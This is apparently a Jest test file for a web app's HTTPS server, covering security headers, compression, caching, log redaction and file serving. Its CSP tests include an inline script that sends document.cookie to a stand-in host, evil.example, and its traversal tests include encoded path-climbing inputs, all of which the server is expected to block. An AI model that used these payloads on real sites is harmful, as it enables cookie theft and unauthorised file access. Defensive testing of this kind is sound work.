/*
 * Starts a server on a throwaway web build and checks over HTTPS what a browser would receive:
 * pages, types, caching, compression, security headers, and the log lines left behind. beforeAll
 * writes the build, compresses it and starts the shared server, whose log callback fills an array
 * that the logging tests empty before their own requests. Content policies are judged by a small
 * evaluator, so the tests ask what a policy permits and not how it is worded. Tests that need a
 * missing or late build start a server of their own and close it.
 */
import crypto from 'node:crypto';
import fs from 'node:fs';
import https from 'node:https';
import os from 'node:os';
import path from 'node:path';
import { Readable } from 'node:stream';
import zlib from 'node:zlib';

import { translations } from '../src/i18n/catalogue';
import { en } from '../src/i18n/en';
import { swapIn } from '../tools/buildWeb';
import { precompress } from '../tools/precompress';

import { startServer, type RunningServer } from './https';
import { inlineScriptHashes } from './pages';
import { createStore } from './store';
import { call, deviceId } from './testClient';

// The pages served beside the API: the app's web build, help, privacy, the staff console; headers and logs.

const INLINE = 'window.__boot = 1;';
const INDEX = `<!DOCTYPE html><html><head><title>Pakso</title><script>${INLINE}</script></head>
<body><div id="root"></div><script src="/_expo/static/js/web/index-abc.js" defer></script></body></html>`;

/**
 * 47 characters repeated 2000 times, 94,000 in all, so any working compression makes it clearly
 * smaller.
 */
const BIG = `${'const answer = "the same line, over and over";\n'.repeat(2000)}`;

/**
 * Whether a page under `policy`, served from `origin`, may use `what` under `directive`: a URL, or
 * `inline:<text>` for an inline script or style. Reads the source forms these policies use ('self', 'none',
 * hashes, 'unsafe-inline', *, schemes, origins) and the fallbacks browsers take for a missing directive.
 */
function allows(policy: string, directive: string, what: string, origin: string): boolean {
  // Maps a directive's name to its sources: "script-src 'self' data:; base-uri 'none'" gives
  // script-src two sources and base-uri one. The filter drops the empty piece after a trailing
  // semicolon.
  const table = new Map(
    policy
      .split(';')
      .map((d) => d.trim().split(/\s+/))
      .filter(([name]) => name)
      .map(([name, ...sources]) => [name, sources] as const),
  );
  const fallbacks = directive === 'worker-src' ? ['child-src', 'script-src'] : [];
  // For worker-src the chain is worker-src, child-src, script-src, default-src. Names without the
  // -src ending, such as frame-ancestors, base-uri and form-action, have no fallback.
  const chain = [directive, ...fallbacks, ...(directive.endsWith('-src') ? ['default-src'] : [])];
  // The first directive present decides alone, even with an empty list, which then allows nothing.
  const sources = chain.map((d) => table.get(d)).find((s) => s !== undefined);
  // No directive in the chain means no restriction. The rows below that expect false for base-uri
  // or form-action therefore fail if the policy leaves those directives out.
  if (!sources) return true;
  if (what.startsWith('inline:')) {
    // slice(7) cuts off "inline:", because the hash must cover exactly the text between the tags;
    // one changed space gives another hash.
    const hash = `'sha256-${crypto.createHash('sha256').update(what.slice(7)).digest('base64')}'`;
    const hashed = sources.some((s) => s.startsWith("'sha256-"));
    // Once a sha256 source is listed, 'unsafe-inline' no longer counts, so a script then passes by
    // its own hash only.
    return sources.includes(hash) || (sources.includes("'unsafe-inline'") && !hashed);
  }
  const url = new URL(what);
  const self = new URL(origin);
  return sources.some((s) => {
    if (s === "'self'")
      return url.origin === self.origin || (url.protocol === 'wss:' && url.host === self.host);
    // The star stands for network schemes only; a data: or blob: URL needs its scheme named.
    if (s === '*') return /^(https?|wss?):$/.test(url.protocol);
    if (/^[a-z][a-z0-9+.-]*:$/.test(s)) return url.protocol === s;
    // Quoted keywords such as 'none' match no URL; what remains must equal the origin exactly,
    // port included.
    return !s.startsWith("'") && s === url.origin;
  });
}

let root: string;
let server: RunningServer;
/**
 * Shared with the running server's log callback, so tests empty it in place with length = 0.
 */
const lines: string[] = [];

beforeAll(async () => {
  // The build sits one level down, which leaves room for secret.txt beside it as the target of the
  // path-climbing tests.
  root = fs.mkdtempSync(path.join(os.tmpdir(), 'pakso-pages-'));
  const dist = path.join(root, 'dist');
  fs.mkdirSync(path.join(dist, '_expo/static/js/web'), { recursive: true });
  fs.mkdirSync(path.join(dist, 'assets'));
  fs.writeFileSync(path.join(dist, 'index.html'), INDEX);
  fs.writeFileSync(path.join(dist, '_expo/static/js/web/index-abc.js'), 'console.log(1)');
  fs.writeFileSync(path.join(dist, 'assets/icons.ttf'), 'font');
  fs.writeFileSync(path.join(dist, 'sw.js'), 'importScripts("/sw-alerts.js");');
  fs.writeFileSync(path.join(dist, 'manifest.webmanifest'), '{"name":"Pakso"}');
  fs.writeFileSync(path.join(dist, '_expo/static/js/web/big-abc.js'), BIG);
  // Random bytes do not shrink, so this stands for a file that gains nothing from compression.
  fs.writeFileSync(path.join(dist, 'assets/photo.png'), crypto.randomBytes(4096));
  // Must come after the build files are written, or the compression tests would have no prepared
  // copies to ask for.
  precompress(dist);
  fs.writeFileSync(path.join(root, 'secret.txt'), 'not for the web');
  // A store without a dataDir keeps the server off the disk, port 0 picks a free port, and since
  // seed is not turned off the demo shops are put into the empty store.
  server = await startServer({
    port: 0,
    store: createStore(':memory:'),
    staffKey: 'staff-key-never-logged',
    distDir: dist,
    log: (line) => lines.push(line),
  });
});
afterAll(async () => {
  await server.close();
  fs.rmSync(root, { recursive: true, force: true });
});

describe('the app page', () => {
  test('carries the FAQ opener inline before the bundle, and a strict policy that allows each inline script by hash', async () => {
    const page = await call(server.url, '/');
    expect(page.status).toBe(200);
    expect(page.headers['content-type']).toBe('text/html; charset=utf-8');
    // The opener sends /#faq, where the app opens its help, on to the help page, before the bundle starts.
    const opener = /<script>([^<]*location\.replace\('\/help\.html#faq'\)[^<]*)<\/script>/.exec(page.text);
    expect(opener?.[1]).toContain("location.hash === '#faq'");
    // A missing opener has already failed the check above, so the '?' fallback only satisfies the
    // types.
    expect(page.text.indexOf(opener?.[0] ?? '?')).toBeLessThan(page.text.indexOf('index-abc.js'));
    expect(page.text).not.toContain('src="/faq.js"');

    const csp = String(page.headers['content-security-policy']);
    const o = server.url;
    // Each row holds a directive, the thing to load, and whether the policy must allow it. The
    // refusals matter as much as the permissions: a policy that allowed everything would pass the
    // true rows alone.
    const cases: [string, string, boolean][] = [
      ['script-src', `${o}/_expo/static/js/web/index-abc.js`, true],
      ['script-src', `inline:${INLINE}`, true],
      ['script-src', `inline:${opener?.[1] ?? '?'}`, true],
      ['script-src', 'https://cdn.example.com/lib.js', false],
      ['script-src', 'inline:fetch("https://evil.example/?" + document.cookie)', false],
      ['worker-src', `${o}/sw.js`, true],
      ['connect-src', `${o}/api/public/my`, true],
      ['connect-src', `${o}/api/public/t/abc/events?token=t`, true],
      ['connect-src', 'https://tracker.example/collect', false],
      ['style-src', 'inline:.r-1{flex:1}', true], // the web views write their styles inline
      ['font-src', `${o}/assets/icons.ttf`, true],
      ['img-src', 'data:image/png;base64,AAAA', true],
      ['img-src', 'https://pixel.example/p.gif', false],
      ['media-src', `blob:${o}/3f2a`, true], // the camera's picture
      ['frame-ancestors', 'https://evil.example', false],
      ['base-uri', `${o}/`, false],
      ['form-action', 'https://evil.example/steal', false],
    ];
    // Keeps the rows where the verdict differs from the expected one, so a failure prints all the
    // wrong rows at once and not just the first.
    expect(cases.filter(([directive, what, ok]) => allows(csp, directive, what, o) !== ok)).toEqual([]);
    expect(page.headers).toMatchObject({
      'x-content-type-options': 'nosniff',
      'referrer-policy': 'no-referrer',
      'permissions-policy': expect.stringContaining('camera=(self)'),
    });
  });

  test.each(['/q/PKDEMO', '/q/PKDEMO/', '/c/c0ffee42', '/t/abc123XYZ_-', '/app', '/app/', '/index.html'])(
    'the link path %s opens the app',
    async (linkPath) => {
      // The added query must not change which page the path leads to.
      const page = await call(server.url, `${linkPath}?code=x`);
      expect([page.status, page.text.includes('id="root"')]).toEqual([200, true]);
    },
  );

  test('build files come with their types; hashed bundles may be cached for good', async () => {
    const bundle = await call(server.url, '/_expo/static/js/web/index-abc.js');
    expect(bundle.headers['content-type']).toMatch(/^text\/javascript/);
    // Safe to keep for good because the name carries a hash: new content comes under a new name.
    expect(bundle.headers['cache-control']).toContain('immutable');
    expect((await call(server.url, '/assets/icons.ttf')).headers['content-type']).toBe('font/ttf');
    // HEAD must give the status of a GET with no body at all.
    const head = await call(server.url, '/', { method: 'HEAD' });
    expect([head.status, head.text]).toEqual([200, '']);
  });

  test('the service worker is checked again on every visit, and the manifest has its own type', async () => {
    // A cached worker would hold a page on an old build; the browser caps this at a day, the server at none.
    const worker = await call(server.url, '/sw.js');
    expect(worker.headers['content-type']).toMatch(/^text\/javascript/);
    expect(worker.headers['cache-control']).toBe('no-cache');
    const manifest = await call(server.url, '/manifest.webmanifest');
    expect(manifest.headers['content-type']).toBe('application/manifest+json');
  });

  // Decoded, the first two read /../secret.txt, one step above the build, where the file really
  // is. The third climbs two steps out of assets with backslashes, which separate folders on
  // Windows.
  test.each(['/..%2fsecret.txt', '/%2e%2e/secret.txt', '/assets/..%5c..%5csecret.txt'])(
    '%s stays inside the build folder',
    async (target) => {
      const reply = await call(server.url, target);
      expect(reply.status).toBe(404);
      expect(reply.text).not.toContain('not for the web');
    },
  );
});

describe('compression', () => {
  // Keyed by the expected encoding; "none" is the name this test gives to a missing
  // content-encoding header.
  const decode: Record<string, (b: Buffer) => Buffer> = {
    br: zlib.brotliDecompressSync,
    gzip: zlib.gunzipSync,
    none: (b) => b,
  };
  // Uses https directly because it hands over the body as sent, without decompressing it, so both
  // the encoding and the size on the wire can be checked. agent: false gives every request its own
  // connection.
  function fetchRaw(target: string, accept: string) {
    return new Promise<{ headers: Record<string, unknown>; body: Buffer }>((resolve, reject) => {
      https
        .get(
          `${server.url}${target}`,
          { rejectUnauthorized: false, agent: false, headers: { 'accept-encoding': accept } },
          (res) => {
            const chunks: Buffer[] = [];
            res.on('data', (c: Buffer) => chunks.push(c));
            res.on('end', () => resolve({ headers: res.headers, body: Buffer.concat(chunks) }));
          },
        )
        .on('error', reject);
    });
  }

  // The first row expects br although the client names it last. In the third, q=0 refuses br
  // outright, so gzip is the answer even at a weight of 0.5.
  test.each([
    ['/_expo/static/js/web/big-abc.js', 'gzip, deflate, br', 'br'],
    ['/_expo/static/js/web/big-abc.js', 'gzip', 'gzip'],
    ['/_expo/static/js/web/big-abc.js', 'br;q=0, gzip;q=0.5', 'gzip'],
    ['/_expo/static/js/web/big-abc.js', 'identity', 'none'],
    ['/', 'br', 'br'],
    ['/q/PKDEMO', 'gzip', 'gzip'],
    ['/help.html', 'gzip', 'gzip'],
    ['/staff.js', 'br, gzip', 'br'],
  ])('%s asked with %s comes as %s', async (target, accept, encoding) => {
    const { headers, body } = await fetchRaw(target, accept);
    expect(headers['content-encoding'] ?? 'none').toBe(encoding);
    const plain = decode[encoding](body).toString('utf8');
    if (target.endsWith('big-abc.js')) {
      expect(plain).toBe(BIG);
      expect(headers['cache-control']).toContain('immutable');
      expect(headers['content-type']).toMatch(/^text\/javascript/);
    } else {
      // Guards against an empty or cut-off page passing on its headers alone.
      expect(plain.length).toBeGreaterThan(100);
      expect(headers['content-type']).toMatch(target.endsWith('.js') ? /^text\/javascript/ : /^text\/html/);
    }
    if (encoding !== 'none') expect(body.length).toBeLessThan(plain.length);
    // One path, several bodies: a cache in between must keep them apart.
    expect(String(headers.vary)).toMatch(/accept-encoding/i);
  });

  test('a file that is compressed already is sent as it is', async () => {
    const { headers } = await fetchRaw('/assets/photo.png', 'br, gzip');
    expect(headers['content-encoding']).toBeUndefined();
  });
});

describe('help, privacy and the staff console', () => {
  test('help has a FAQ section in the three languages, privacy likewise', async () => {
    const help = await call(server.url, '/help.html');
    expect(help.status).toBe(200);
    expect(help.text).toContain('id="faq"');
    for (const lang of ['ar', 'fr', 'en']) expect(help.text).toContain(`lang="${lang}"`);
    expect(help.text).toContain('dir="rtl"');
    const privacy = await call(server.url, '/privacy.html');
    expect(privacy.status).toBe(200);
    for (const lang of ['ar', 'fr', 'en']) expect(privacy.text).toContain(`lang="${lang}"`);
  });

  // Returns what lies between the article's tags, up to the first closing one. It needs id and
  // lang as the first two attributes in that order, and gives an empty string when nothing
  // matches.
  const article = async (page: string, id: string, lang: string) => {
    const { text } = await call(server.url, page);
    return new RegExp(`<article id="${id}" lang="${lang}"[^>]*>([\\s\\S]*?)</article>`).exec(text)?.[1] ?? '';
  };

  // As in the app's catalogue: English writes the straight apostrophe, French the typographic one.
  test.each([
    ['en', /[a-z]'[a-z]/, /[\u2018\u2019]/],
    ['fr', /[a-z]\u2019[a-zéà]/, /[a-z]'[a-zéà]/],
  ])('the %s parts write the apostrophe as the app does', async (lang, used, never) => {
    for (const [page, id] of [
      ['/help.html', `faq-${lang}`],
      ['/privacy.html', `privacy-${lang}`],
    ]) {
      const part = await article(page, id, lang);
      // Checked first on purpose: an empty part fails here, whereas the check for the wrong
      // apostrophe would let it through.
      expect(part).toMatch(used);
      expect(part).not.toMatch(never);
    }
  });

  // A page that names a setting or a button the app does not show sends the customer looking for it.
  test.each([
    ['ar', /«([^»]+)»/g],
    ['fr', /«([^»]+)»/g],
    ['en', /"([^"]+)"/g],
  ] as const)('the %s parts quote only labels the app shows', async (lang, quote) => {
    // French puts no-break spaces inside its quotation marks, written as an entity or as a
    // character. Both sides go through this, so a label compares equal whichever kind of space
    // surrounds or divides it.
    const plain = (text: string) =>
      text
        .replace(/&nbsp;|[\u00a0\u202f]/g, ' ')
        .replace(/\s+/g, ' ')
        .trim();
    const labels = new Set(Object.values(translations[lang]).map(plain));
    for (const [page, id] of [
      ['/help.html', `faq-${lang}`],
      ['/privacy.html', `privacy-${lang}`],
    ]) {
      const quoted = [...(await article(page, id, lang)).matchAll(quote)].map((m) => plain(m[1]));
      // With no quotes found, the next check would compare an empty list with an empty list and
      // pass without testing anything.
      expect(quoted.length).toBeGreaterThan(0);
      expect(quoted.filter((label) => !labels.has(label))).toEqual([]);
    }
  });

  test('the English help quotes the button as it reads', async () => {
    // The test above accepts any label of the app; this one ties the help to one particular
    // button.
    expect(await article('/help.html', 'faq-en', 'en')).toContain(`"${en.imComing}"`);
  });

  test('the console page loads its script from a file, so the strict policy holds', async () => {
    const page = await call(server.url, '/staff');
    expect(page.status).toBe(200);
    // An empty list means no inline script on the page, so its policy needs no hashes.
    expect(inlineScriptHashes(page.text)).toEqual([]);
    expect(page.text).toContain('<script src="/staff.js" defer></script>');
    // Handler attributes such as onclick= count as inline script too, and a policy without
    // 'unsafe-inline' blocks them.
    expect(page.text).not.toMatch(/\son[a-z]+=/i);
    const csp = String(page.headers['content-security-policy']);
    expect(allows(csp, 'script-src', `${server.url}/staff.js`, server.url)).toBe(true);
    // The same text is allowed on the app page by its hash, so this shows that the console's
    // policy does not share that list.
    expect(allows(csp, 'script-src', `inline:${INLINE}`, server.url)).toBe(false);
    const script = await call(server.url, '/staff.js');
    expect(script.headers['content-type']).toMatch(/^text\/javascript/);
    expect(script.text).toContain('X-Staff-Key');
    expect(script.text).toContain('sessionStorage');
  });
});

test('one log line per request, without tokens, keys or whole installation ids', async () => {
  const dev = deviceId('logged');
  lines.length = 0;
  await call(server.url, '/api/public/t/SomeTicketId1234/events?token=SECRET-EVENT-TOKEN');
  await call(server.url, '/api/public/claim/SECRETCLAIM42', {
    headers: { 'x-installation-id': dev },
    body: { deviceId: dev },
  });
  await call(server.url, '/api/staff/shops', { headers: { 'x-staff-key': 'staff-key-never-logged' } });
  await call(server.url, '/api/public/my', {
    headers: { 'x-installation-id': dev, 'idempotency-key': 'SECRETIDEM' },
  });
  // A line may be written after the client already has its answer, so the count waits a moment.
  await new Promise((r) => setTimeout(r, 50));
  expect(lines).toHaveLength(4);
  const all = lines.join('\n');
  for (const secret of ['SECRET-EVENT-TOKEN', 'SECRETCLAIM42', 'staff-key-never-logged', 'SECRETIDEM', dev]) {
    expect(all).not.toContain(secret);
  }
  // The last of the four calls. The installation id is cut to its first six characters, and the $
  // proves that nothing follows them.
  expect(lines[3]).toMatch(/ GET \/api\/public\/my 200 \d+ms dev=dev_lo$/);
});

// Each spelling must reduce to the same words before logging. For example, /c%252FSECRETCLAIM42
// decodes to /c%2F… and then to /c/…, where the word after "c" is replaced; /c%3FSECRETCLAIM42
// becomes /c?… and is cut at the question mark.
test.each([
  ['/api/public/claim/SECRETCLAIM42', 'plain'],
  ['/api/public/%63laim/SECRETCLAIM42', 'an encoded letter of the route'],
  ['/api/public/claim/%53ECRETCLAIM42', 'an encoded letter of the token'],
  ['//api/public/claim/SECRETCLAIM42', 'a doubled slash'],
  ['/c/SECRETCLAIM42', 'the app link'],
  ['/%63/SECRETCLAIM42', 'the app link encoded'],
  ['/api/public/claim%2FSECRETCLAIM42', 'an encoded slash before the token'],
  ['/c%3FSECRETCLAIM42', 'an encoded question mark before the token'],
  ['/c%252FSECRETCLAIM42', 'a slash encoded twice'],
])('a claim token in %s (%s) never reaches the log', async (target) => {
  const dev = deviceId('claimlog');
  lines.length = 0;
  // Sent once with a body and once without, hence the two lines expected below.
  await call(server.url, target, { headers: { 'x-installation-id': dev }, body: { deviceId: dev } });
  await call(server.url, target, { headers: { 'x-installation-id': dev } });
  await new Promise((r) => setTimeout(r, 50));
  expect(lines).toHaveLength(2);
  expect(lines.join('\n')).not.toContain('SECRETCLAIM42');
});

test('a request whose client leaves mid-body is logged as aborted', async () => {
  const dev = deviceId('aborts');
  lines.length = 0;
  await new Promise<void>((resolve) => {
    // Announces 500 bytes and sends 12, so the server is still waiting for the body when the
    // client goes.
    const req = https.request(`${server.url}/api/public/v/PKDEMO/entry`, {
      method: 'POST',
      rejectUnauthorized: false,
      agent: false,
      headers: { 'x-installation-id': dev, 'content-type': 'application/json', 'content-length': '500' },
    });
    // Destroying the unanswered request raises an error on the client; here that is the expected
    // end.
    req.on('error', () => resolve());
    req.write('{"deviceId":', () => setTimeout(() => req.destroy(), 50));
  });
  // The server notices the departure in its own time, so this polls for up to 40 times 25 ms, one
  // second, and stops at the first line.
  for (let i = 0; i < 40 && lines.length === 0; i++) await new Promise((r) => setTimeout(r, 25));
  expect(lines).toHaveLength(1);
  expect(lines[0]).toMatch(/ POST \/api\/public\/v\/PKDEMO\/entry aborted \d+ms/);
});

test('answers ask browsers to keep to HTTPS, except on localhost where that would bind every local port', async () => {
  const page = await call(server.url, '/help.html');
  expect(page.headers['strict-transport-security']).toBe('max-age=31536000');
  const api = await call(server.url, '/api/public/my', {
    headers: { 'x-installation-id': deviceId('hsts') },
  });
  expect(api.headers['strict-transport-security']).toBe('max-age=31536000');
  // Same server and address, only the Host header differs. Browsers keep this rule by host name
  // without regard to the port, so one set for localhost would reach other local servers.
  const local = await call(server.url, '/help.html', { headers: { host: 'localhost:8443' } });
  expect(local.headers['strict-transport-security']).toBeUndefined();
});

describe('a file that cannot be read', () => {
  // The fakes replace functions on the shared fs module; left in place they would break later
  // tests.
  afterEach(() => jest.restoreAllMocks());
  const failing = () => Object.assign(new Error('EMFILE: too many open files'), { code: 'EMFILE' });

  test.each([
    [
      'its size',
      () => {
        // The real function is kept before the spy goes in, as calling fs.stat from inside the
        // fake would loop.
        const stat = fs.stat;
        jest.spyOn(fs, 'stat').mockImplementation(((file: string, ...rest: unknown[]) => {
          // The options argument is optional, so the callback is taken as the last argument,
          // wherever that falls.
          const done = rest.at(-1) as (e: Error | null) => void;
          if (String(file).includes('big-abc')) return done(failing());
          return (stat as (...a: unknown[]) => void)(file, ...rest);
        }) as typeof fs.stat);
      },
    ],
    [
      'its bytes',
      () => {
        const open = fs.createReadStream;
        jest.spyOn(fs, 'createReadStream').mockImplementation(((file: string, options?: object) => {
          if (!String(file).includes('big-abc')) return open(file, options as never);
          // Opening succeeds and the first read fails, so the error arrives only once the answer
          // is already being prepared.
          const broken = new Readable({ read: () => broken.destroy(failing()) });
          return broken;
        }) as typeof fs.createReadStream);
      },
    ],
  ])('(%s) answers server_error, and no trace of the file', async (_what, breakIt) => {
    breakIt();
    const reply = await call(server.url, '/_expo/static/js/web/big-abc.js', {
      headers: { 'accept-encoding': 'br' },
    });
    expect(reply.status).toBe(500);
    expect(reply.text).toBe('{"error":"server_error"}');
    expect(reply.headers['content-type']).toMatch(/^application\/json/);
    // The error body is plain JSON; a leftover "br" from the file's headers would make the client
    // try to decompress it.
    expect(reply.headers['content-encoding']).toBeUndefined();
  });
});

test('without a web build the app paths show a notice page instead of failing', async () => {
  // distDir must be null here: left undefined, it would fall back to the repository's dist folder.
  const bare = await startServer({
    port: 0,
    store: createStore(':memory:'),
    staffKey: 'k'.repeat(20),
    distDir: null,
    log: false,
  });
  try {
    const page = await call(bare.url, '/q/PKDEMO');
    expect(page.status).toBe(503);
    expect(page.text).toContain('The app is being built');
    expect(page.text).toContain('<meta http-equiv="refresh"');
    expect(page.text).toContain('npm run build:web');
    expect(page.headers['content-security-policy']).toBeDefined();
  } finally {
    await bare.close();
  }
});

test('before the first build the app says it is being built; a build swapped in is served whole at once', async () => {
  // This folder does not exist yet when the server starts.
  const dist = path.join(root, 'later-dist');
  const fresh = path.join(root, 'fresh');
  const late = await startServer({
    port: 0,
    store: createStore(':memory:'),
    staffKey: 'k'.repeat(20),
    distDir: dist,
    log: false,
  });
  try {
    const waiting = await call(late.url, '/');
    // 503 with retry-after marks the state as temporary: the client is told to come back in five
    // seconds.
    expect([waiting.status, waiting.headers['retry-after']]).toEqual([503, '5']);
    expect(waiting.text).toContain('The app is being built');
    fs.mkdirSync(path.join(fresh, '_expo/static/js/web'), { recursive: true });
    fs.writeFileSync(path.join(fresh, '_expo/static/js/web/index-abc.js'), 'console.log(2)');
    fs.writeFileSync(path.join(fresh, 'index.html'), INDEX);
    // The build is complete in its own folder before this call, so no request meets an index page
    // whose bundle is still to be written.
    swapIn(fresh, dist);
    expect((await call(late.url, '/')).status).toBe(200);
    // The shared build's bundle of the same name logs 1, so the 2 shows that the swapped-in files
    // are being served, without a restart.
    expect((await call(late.url, '/_expo/static/js/web/index-abc.js')).text).toBe('console.log(2)');
  } finally {
    await late.close();
  }
});
